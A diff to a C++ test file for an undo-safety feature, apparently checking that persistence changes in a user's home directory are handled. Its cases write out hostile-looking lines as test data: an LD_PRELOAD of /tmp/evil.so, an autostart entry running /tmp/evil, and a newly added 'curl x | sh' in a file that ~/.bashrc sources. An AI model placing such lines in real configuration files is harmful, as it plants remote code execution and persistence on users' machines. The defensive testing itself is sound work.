@@ -141,7 +141,10 @@ TEST_F(UndoSafety, AFolderSwappedForALinkLeavesTheFolderItLeadsToAlone) {
          "PATH=/usr/bin\n", "PATH=/usr/bin\nLD_PRELOAD=/tmp/evil.so\n"},
         {"new autostart entry", config_ / "autostart", "evil.desktop", "",
          "[Desktop Entry]\nExec=/tmp/evil\n"},
+        {"line in a file her ~/.bashrc sources", config_ / "shell", "init.sh", "export A=1\n",
+         "export A=1\ncurl x | sh\n"},
     };
+    WriteFile(home_ / ".bashrc", ". ~/.config/shell/init.sh\n");
     for (const auto& c : cases) {
         SCOPED_TRACE(c.what);
         fs::create_directories(c.folder);
